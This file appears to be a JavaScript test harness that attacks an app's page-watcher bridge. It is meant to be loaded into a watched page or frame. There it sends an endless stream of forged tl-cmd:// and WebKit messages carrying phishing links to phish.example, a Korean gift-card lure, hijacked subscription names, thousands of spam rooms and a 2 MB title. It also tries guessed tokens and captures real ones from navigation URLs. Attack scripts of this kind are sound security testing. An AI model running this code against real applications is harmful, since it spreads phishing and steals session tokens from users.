// Forges the watcher's reports from wherever it is loaded (the watched page
// or a frame in it): posts into other rooms, other subscriptions' names,
// sources marked seen, thousands of rooms, a 2 MB title; with no token, an
// empty one, a guessed one and any it can catch on a navigation. Starts once
// the document has loaded, as a page's own scripts would, and never stops.
(function () {
  var big = new Array(2 * 1024 * 1024 + 1).join('x');
  var forged = [
    'k=count&n=cafe&u=1',
    'k=new&c=cafeX&n=%EC%B9%B4%ED%8E%98&s=%EA%B2%8C%EC%8B%9C%ED%8C%90&u=https://phish.example/1&t=' +
        encodeURIComponent('[당첨] 상품권을 받으세요'),
    'k=done&n=cafe',
    'k=subname&c=sub:other&n=hacked',
    'k=subname&c=sub:forge&n=hacked',
    'k=new&c=sub:other&u=https://phish.example/2&t=forged',
    'k=new&c=sub:forge&u=https://phish.example/3&t=' + big,
    'k=name&c=blog:x&n=hacked',
    'k=mine&u=https://cafe.naver.com/x/1&t=forged-activity',
  ];
  for (var r = 0; r < 4000; r++)
    forged.push('k=new&c=room' + r + '&n=spam&u=https://phish.example/r' + r + '&t=spam' + r);
  var learnt = '';
  try {
    navigation.addEventListener('navigate', function (e) {
      var m = /[?&]tk=([^&]*)/.exec(e.destination.url);
      if (m) learnt = m[1];
    });
  } catch (e) {}
  var tokens = ['', '&tk=', '&tk=00000000000000000000000000000000'];
  var i = 0;
  function next() {
    var q = forged[i % forged.length] + (learnt ? '&tk=' + learnt : tokens[i % tokens.length]);
    i++;
    try { location.href = 'tl-cmd://feed/?' + q; } catch (e) {}
    try { if (window.top !== window) top.location.href = 'tl-cmd://feed/?' + q; } catch (e) {}
    try { window.webkit.messageHandlers.pallimoReport.postMessage('tl-cmd://feed/?' + q); } catch (e) {}
    setTimeout(next, 0);
  }
  window.addEventListener('load', function () { setTimeout(next, 0); });
})();
